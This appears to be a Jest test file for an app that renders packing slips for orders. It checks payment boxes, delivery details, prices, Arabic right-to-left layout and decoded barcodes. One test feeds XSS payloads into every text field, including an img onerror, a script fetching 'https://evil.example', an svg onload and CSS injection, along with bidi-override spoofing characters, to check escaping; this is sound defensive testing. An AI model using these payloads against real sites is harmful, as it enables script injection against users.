/*
 * Builds orders, renders them with `packingSlips`, and checks the result as the text and markup
 * `readDocument` extracts, as raw `html`, `css` and `body` strings, and as bars painted to pixels
 * and decoded. The English and Arabic suites share the `slip` helper and the `cod` order. Language
 * is global state read at render time, so the Arabic suite loads its catalogue first, sets the
 * language before each test and puts English back after it. The barcode suite has to swap in
 * Node's TextDecoder and prepare the decoder before its first read.
 */
import { readFileSync } from 'node:fs';
import path from 'node:path';
import { TextDecoder as NodeTextDecoder } from 'node:util';

import { prepareZXingModule, readBarcodes } from 'zxing-wasm/reader';

import { SAMIR, aProfile, anOrder } from '../../../../../jest/builders';
import { readDocument } from '../../../../../jest/printedDocument';
import type { SubOrder } from '../../../../client/records';
import { loadCatalogue, setLanguage } from '../../../../i18n';
import { packingSlips, slipCode, type SlipOptions } from './packingSlip';

const profile = aProfile({ businessName: 'Al Noor Auto Parts', emirate: 'Sharjah' });
/**
 * The default leaves `prices` undefined, so `packingSlips` falls back to showing prices because
 * the size is A4. A test that passes its own options gets that fallback too, unless it sets
 * `prices` itself.
 */
const slip = (order: SubOrder, options: SlipOptions = { size: 'a4' }) => packingSlips([order], profile, options);
const textOf = (order: SubOrder, options?: SlipOptions) => readDocument(slip(order, options)).text;

/**
 * The fee is deliberately unlike the subtotal: the slip collects `subtotal` as it stands, so the
 * cash is AED 375.00 and not 390.00, with the 15 shown as already included.
 */
const cod = anOrder({ orderNumber: 'BL-240311', paymentMethod: 'cod', deliverTo: SAMIR, subtotal: 375, deliveryFee: 15 });

describe('the packing slip', () => {
  it('heads the page with the title, the order, its placed date and the vendor', () => {
    const text = textOf(cod);
    // Anchored at the start and written as one run, so it also fixes the sequence: title and date
    // come from the left part of the heading, then the number, then the two parties. Text slipped
    // in between any of them fails here.
    expect(text).toMatch(/^Packing slip Placed 11 Mar 2025 BL-240311 From Al Noor Auto Parts Sharjah Deliver to /);
    expect(text).toContain('Packed by ____');
  });

  // The last column is the box's text, and undefined means no box at all. Tabby and card share a
  // text because `paymentBox` treats each method other than cash on delivery as paid; for cash,
  // the presence of `deliverTo` decides who collects.
  it.each<[string, Partial<SubOrder>, string | undefined]>([
    ['cash to collect from the buyer', { paymentMethod: 'cod', deliverTo: SAMIR }, 'Collect AED 375.00 cash on delivery'],
    [
      'cash the courier collects',
      { paymentMethod: 'cod', deliverTo: undefined },
      'Cash on delivery: the courier collects AED 375.00',
    ],
    ['paid with Tabby', { paymentMethod: 'tabby' }, 'Paid online. Nothing to collect.'],
    ['paid by card', { paymentMethod: 'card' }, 'Paid online. Nothing to collect.'],
    ['no payment method', { paymentMethod: undefined }, undefined],
  ])('payment box: %s', (_, fields, box) => {
    const doc = slip(anOrder({ subtotal: 375, ...fields }));
    // The open-ended class matches both `pay` and `pay big`, so the count catches two boxes
    // printed together as well as a missing one. It does not match `packed`, `party` or `parties`.
    const boxes = doc.body.match(/<div class="pay[^"]*">/g) ?? [];
    if (box === undefined) {
      expect(boxes).toEqual([]);
    } else {
      expect(boxes).toHaveLength(1);
      expect(readDocument(doc).text).toContain(box);
    }
    // Only cash the vendor hands over is in large type.
    expect(doc.body.includes('class="pay big"')).toBe(box?.startsWith('Collect') ?? false);
  });

  // Each row gives texts that must appear and texts that must not. The first row sets a courier
  // and a tracking number beside a buyer on purpose: once `deliverTo` is there, the courier branch
  // is skipped and both stay off the paper.
  it.each<[string, Partial<SubOrder>, string[], string[]]>([
    [
      'a buyer to deliver to',
      { deliverTo: SAMIR, courier: 'Aramex', trackingNumber: 'TRK-1' },
      ['Samir Khoury', 'Villa 12, Al Barsha 2, Dubai', '+971 50 123 4567'],
      ['courier collects', 'TRK-1'],
    ],
    [
      'a courier pick-up with tracking',
      { deliverTo: undefined, courier: 'Aramex', trackingNumber: 'TRK-1' },
      ["The marketplace's courier collects this parcel.", 'Courier: Aramex', 'Tracking: TRK-1'],
      ['Samir'],
    ],
    [
      'a courier pick-up with nothing known',
      { deliverTo: undefined, courier: undefined, trackingNumber: undefined },
      ["The marketplace's courier collects this parcel."],
      ['Courier:', 'Tracking:'],
    ],
  ])('deliver to: %s', (_, fields, shown, hidden) => {
    const text = textOf(anOrder(fields));
    for (const part of shown) expect(text).toContain(part);
    for (const part of hidden) expect(text).not.toContain(part);
  });

  it('lists each line with its part number, title, vehicle, quantity and a tick box', () => {
    const order = anOrder({
      items: [
        {
          orderItemId: 'a',
          title: 'Front brake pads',
          partNumber: 'BP-2231',
          vehicle: '2019 Nissan Patrol',
          quantity: 2,
          unitPrice: 180,
          lineTotal: 360,
        },
        { orderItemId: 'b', title: 'Oil filter', partNumber: 'OF-11', quantity: 1, unitPrice: 32.5, lineTotal: 32.5 },
      ],
      subtotal: 392.5,
    });
    const doc = slip(order);
    // One continuous string, so it proves the column order and that nothing stands between the
    // cells. The oil filter has no vehicle and goes straight from title to quantity. Units add up
    // quantities, 2 + 1 = 3, rather than counting lines.
    expect(readDocument(doc).text).toContain(
      'BP-2231 Front brake pads for a 2019 Nissan Patrol 2 AED 180.00 AED 360.00 OF-11 Oil filter 1 AED ' +
        '32.50 AED 32.50 Units: 3 Delivery free Order total AED 392.50',
    );
    expect(doc.body.match(/class="tick"/g)).toHaveLength(2);
  });

  it.each<[string, SlipOptions, boolean]>([
    ['A4 shows prices', { size: 'a4' }, true],
    ['A4 with prices hidden', { size: 'a4', prices: false }, false],
    ['the label hides prices', { size: 'label' }, false],
    ['the label with prices chosen', { size: 'label', prices: true }, true],
  ])('%s', (_, options, prices) => {
    // Paid by card, because the payment box of a cash order prints an amount even when prices are
    // hidden. With cash, the check that no `AED` appears would fail for the rows that hide prices.
    const text = textOf(anOrder({ paymentMethod: 'card', deliveryFee: 15, subtotal: 375 }), options);
    expect(text.includes('AED')).toBe(prices);
    expect(text.includes('Unit price')).toBe(prices);
    expect(text).toContain('Units: 2');
    // The lines stay whole either way; only the amounts come and go.
    const line = 'BP-2231 Front brake pads for a 2019 Nissan Patrol 2';
    expect(text).toContain(
      prices ? `${line} AED 180.00 AED 360.00 Units: 2 Incl. delivery AED 15.00` : `${line} Units: 2 Paid online`,
    );
  });

  it.each<[string, number | undefined, string]>([
    ['a delivery fee', 15, 'Units: 2 Incl. delivery AED 15.00 Order total AED 375.00'],
    ['a fee of 7.5', 7.5, 'Incl. delivery AED 7.50 Order total'],
    ['no delivery fee', 0, 'Units: 2 Delivery free Order total AED 375.00'],
    ['a fee the server left out', undefined, 'Units: 2 Delivery free Order total AED 375.00'],
  ])('totals with %s', (_, deliveryFee, shown) => {
    const text = textOf(anOrder({ paymentMethod: 'card', deliveryFee, subtotal: 375 }));
    expect(text).toContain(shown);
    // `fillHtml` leaves a placeholder as written when its part is missing, so a brace in the text
    // means a catalogue text and the name passed for it no longer match.
    expect(text).not.toMatch(/[{}]/);
  });

  it('keeps the cash to collect on a label that hides prices', () => {
    // `paymentBox` does not look at `prices`. The label drops unit prices and totals by default,
    // yet whoever hands over the parcel still needs the sum to collect.
    expect(textOf(cod, { size: 'label' })).toContain('Collect AED 375.00 cash on delivery');
  });

  it('sets the page size for each choice', () => {
    expect(slip(cod, { size: 'a4' }).css).toContain('@page{size:A4;');
    expect(slip(cod, { size: 'label' }).css).toContain('@page{size:100mm 150mm;');
  });

  it('names an order without a number by its short id, in its title and its code', () => {
    const order = anOrder({ orderNumber: undefined, subOrderId: '3f9a1c0b-1111-2222' });
    expect(slipCode(order)).toBe('3F9A1C0B');
    expect(textOf(order)).toContain('Order #3F9A1C0B');
  });

  it('gives each order a page of its own, in the order given', () => {
    const orders = [anOrder({ orderNumber: 'BL-1' }), anOrder({ orderNumber: 'BL-2' }), anOrder({ orderNumber: 'BL-3' })];
    const { pages } = readDocument(packingSlips(orders, profile, { size: 'label' }));
    // Takes the first number found on each page, so a merged, dropped or reordered page changes
    // the list.
    expect(pages.map((p) => /BL-\d/.exec(p)?.[0])).toEqual(['BL-1', 'BL-2', 'BL-3']);
  });

  it('is no tax invoice: it carries neither the tax number nor the licence', () => {
    const doc = slip(cod);
    expect(doc.html).not.toContain(profile.vatTrn);
    expect(doc.html).not.toContain(profile.tradeLicenseNo);
    expect(readDocument(doc).text).toContain('Not a tax invoice.');
  });

  it('prints a hostile value as text, and holds nothing remote or scripted', () => {
    // Holds a tag with an event handler, closing tags for the table cell and row, a script, an
    // ampersand and both ways a quote can matter in markup. It goes into each free-text field, so
    // a field written without `esc` changes the elements found below.
    const hostile = '<img src=x onerror="alert(1)"> & </td></tr><script>fetch("https://evil.example")</script>';
    const order = anOrder({
      orderNumber: '"><svg onload=alert(1)>',
      courier: hostile,
      deliverTo: { name: hostile, address: "O'Brien & Sons", phone: '<b>1</b>' },
      items: [
        { orderItemId: 'x', title: hostile, partNumber: hostile, vehicle: hostile, quantity: 1, unitPrice: 1, lineTotal: 1 },
      ],
    });
    const doc = packingSlips([order], aProfile({ businessName: hostile, emirate: '</style><style>*{display:none}' }), {
      size: 'a4',
    });
    const read = readDocument(doc);
    expect(read.texts).toContain(hostile);
    expect(read.text).toContain('</style><style>*{display:none}');
    // The full set of elements the slip's own templates produce. The `svg` and `path` belong to
    // the drawn barcode, since this order number is printable ASCII and can be encoded; the `<svg`
    // inside the number itself stays text.
    expect([...read.elements].sort()).toEqual([
      'bdi',
      'div',
      'h1',
      'path',
      'section',
      'span',
      'svg',
      'table',
      'tbody',
      'td',
      'th',
      'thead',
      'tr',
    ]);
    // The `^` binds to `on` alone: handler names must start the attribute, while `src` and `href`
    // are caught anywhere in it, as in `srcset` or `xlink:href`.
    expect([...read.attributes].filter((a) => /^on|src|href/i.test(a))).toEqual([]);
    expect(doc.html).not.toMatch(/<(script|img|link|iframe|object|embed)/i);
    expect(doc.html.match(/<style>/g)).toHaveLength(1);
    // An ordinary slip names no address at all: nothing to fetch, whether online or not.
    expect(slip(cod).html).not.toMatch(/https?:|\/\/|url\(|@import/i);
  });

  it("prints a value's direction controls as nothing, so no value turns itself or its neighbours around", () => {
    const turning = '\u202Egnp.exe\u202C';
    const order = anOrder({
      orderNumber: '\u202EBL-240311',
      deliverTo: {
        name: '\u2067Samir\u2069 \u200FKhoury',
        address: '\u202BVilla 12\u202C, \u2066Al Barsha\u061C',
        phone: '\u200E+971 50',
      },
      items: [{ orderItemId: 'x', title: turning, partNumber: '\u202DBP-2231', quantity: 1, unitPrice: 180, lineTotal: 180 }],
    });
    const doc = packingSlips([order], aProfile({ businessName: turning, emirate: 'Sharjah' }), { size: 'a4' });
    // The same character set that `plain` strips in html.ts. A control added there should be added
    // here as well, or its removal goes unchecked.
    expect(doc.body).not.toMatch(/[\u061c\u200e\u200f\u202a-\u202e\u2066-\u2069]/);
    const { texts } = readDocument(doc);
    expect(texts).toEqual(
      expect.arrayContaining(['gnp.exe', 'BL-240311', 'Samir Khoury', 'Villa 12, Al Barsha', '+971 50', 'BP-2231']),
    );
  });

  it('lets a long value wrap anywhere, while an amount stays whole beside its currency', () => {
    // There is no space in it, so the browser has no ordinary place to break the line and depends
    // on `overflow-wrap:anywhere`.
    const address = 'x'.repeat(200_000);
    const doc = slip(anOrder({ paymentMethod: 'cod', deliverTo: { ...SAMIR, address }, subtotal: 375 }));
    expect(doc.css).toContain('.bl-doc bdi{overflow-wrap:anywhere}');
    expect(doc.css).toContain('.bl-doc .amount{white-space:nowrap}');
    expect(doc.body).toContain(`<bdi>${address}</bdi>`);
    expect(doc.body).toContain('Collect <bdi dir="ltr" class="amount">AED 375.00</bdi> cash on delivery');
  });

  it('still makes a slip when a value is missing or of no printable code', () => {
    // The number is not empty, so `slipCode` keeps it instead of falling back to the short id. Its
    // letters lie outside printable ASCII, which `code128Values` refuses, and the slip is expected
    // without bars rather than failing.
    const order = anOrder({
      orderNumber: 'طلب-١',
      items: [{ orderItemId: 'q', title: '', partNumber: '', quantity: undefined, unitPrice: undefined, lineTotal: undefined }],
      events: [],
    });
    const doc = slip(order);
    expect(doc.body).not.toContain('<svg');
    // An undefined quantity adds 0 to the sum; added as it is, it would turn the total into NaN.
    expect(readDocument(doc).text).toContain('Units: 0');
    // The line is there, blank: no amount the server did not give is printed as a price.
    expect(readDocument(doc).text).toContain('Unit price Amount Packed Units: 0 Delivery free Order total AED 360.00');
    expect(doc.body.match(/class="tick"/g)).toHaveLength(1);
    expect(readDocument(doc).text).not.toContain('Placed');
  });
});

describe('the packing slip in Arabic', () => {
  beforeAll(() => loadCatalogue('ar'));
  beforeEach(() => setLanguage('ar'));
  afterEach(() => setLanguage('en'));

  it('reads right to left, with codes, phones and amounts in left-to-right isolates, and Western digits', () => {
    const doc = slip(cod);
    // Language and direction are checked on both `html` and the `bl-doc` element, because `body`
    // can be placed in a page of its own, where the outer tag is absent.
    expect(doc.html).toMatch(/^<!DOCTYPE html><html lang="ar" dir="rtl">/);
    expect(doc.body).toMatch(/^<div class="bl-doc" lang="ar" dir="rtl">/);
    const read = readDocument(doc);
    const isolated = read.ltrIsolates.map((v) => v.replace(/[\u2066-\u2069]/g, ''));
    expect(isolated).toEqual(expect.arrayContaining(['BL-240311', 'BP-2231', '+971 50 123 4567', 'AED 180.00', 'AED 375.00']));
    // The date has Arabic words in it: it reads in its own direction, not forced left to right.
    expect(isolated).not.toContain('11 مارس 2025');
    expect(read.text).toContain('11 مارس 2025');
    // So does the title of an order known only by its short id.
    const byId = readDocument(slip(anOrder({ orderNumber: undefined, subOrderId: '3f9a1c0b-1111' })));
    expect(byId.text).toContain('3F9A1C0B');
    // A sentence with Arabic letters forced left to right would read in the wrong order. `heading`
    // therefore uses `ltrHtml` for a real order number and `autoHtml` for the title built around a
    // short id.
    expect(byId.ltrIsolates.filter((v) => /[\u0600-\u06FF]/.test(v))).toEqual([]);
    expect(read.text).toContain('قائمة التعبئة');
    expect(doc.html).not.toMatch(/[\u0660-\u0669\u06f0-\u06f9]/);
  });
});

// The bars of the drawn code, painted three pixels a module, read back by a real decoder.
const wasm = readFileSync(path.join(__dirname, '../../../../../node_modules/zxing-wasm/dist/reader/zxing_reader.wasm'));

async function readBars(d: string): Promise<string[]> {
  // Each bar is a closed rectangle in whole modules: `M12 0h3v1h-3z` gives `[12, 3]`, a bar three
  // modules wide starting at module 12. A bar with a fractional position or width would not match
  // and would be left out of the image.
  const bars = [...d.matchAll(/M(\d+) 0h(\d+)v1h-\d+z/g)].map((m) => [Number(m[1]), Number(m[2])]);
  // Ten modules of white follow the last bar, as the quiet zone. Nothing is added on the left, so
  // that margin has to be in the path's own positions. A last bar of `[100, 2]` gives 112 modules,
  // or 336 pixels.
  const end = bars.reduce((max, [x, w]) => Math.max(max, x + w), 0) + 10;
  const unit = 3;
  const width = end * unit;
  const height = 40;
  const data = new Uint8ClampedArray(width * height * 4).fill(255);
  for (const [x, w] of bars) {
    for (let px = x * unit; px < (x + w) * unit; px++) {
      // Fills three of the four bytes, turning the pixel black and leaving its alpha at 255.
      for (let y = 0; y < height; y++) data.fill(0, (y * width + px) * 4, (y * width + px) * 4 + 3);
    }
  }
  const image = { data, width, height, colorSpace: 'srgb' } as unknown as ImageData;
  return (await readBarcodes(image, { formats: ['Code128'] })).map((result) => result.text);
}

describe("the slip's code", () => {
  beforeAll(() => {
    globalThis.TextDecoder = NodeTextDecoder as unknown as typeof TextDecoder;
    // A Buffer can be a view into a larger ArrayBuffer, so exactly the file's bytes are cut out by
    // offset and length.
    prepareZXingModule({
      overrides: { wasmBinary: wasm.buffer.slice(wasm.byteOffset, wasm.byteOffset + wasm.byteLength) as ArrayBuffer },
      fireImmediately: true,
    });
  });

  // The long number has ten digits inside, which `code128Values` packs as the pairs 00, 00, 12, 34
  // and 56 before switching back for `-UAE`. Reading it back proves that the leading zeros
  // survive; its 2024 is too short a run to switch.
  it.each<[string, Partial<SubOrder>, string]>([
    ['the order number', { orderNumber: 'BL-240311' }, 'BL-240311'],
    ['a long number, on the label', { orderNumber: 'BL-2024-0000123456-UAE' }, 'BL-2024-0000123456-UAE'],
    ['the short id when there is no number', { orderNumber: undefined, subOrderId: '3f9a1c0b-1111-2222' }, '3F9A1C0B'],
  ])('reads back as %s', async (_, fields, expected) => {
    const { barPaths } = readDocument(slip(anOrder(fields), { size: 'label' }));
    expect(barPaths).toHaveLength(1);
    expect(await readBars(barPaths[0])).toEqual([expected]);
  });
});
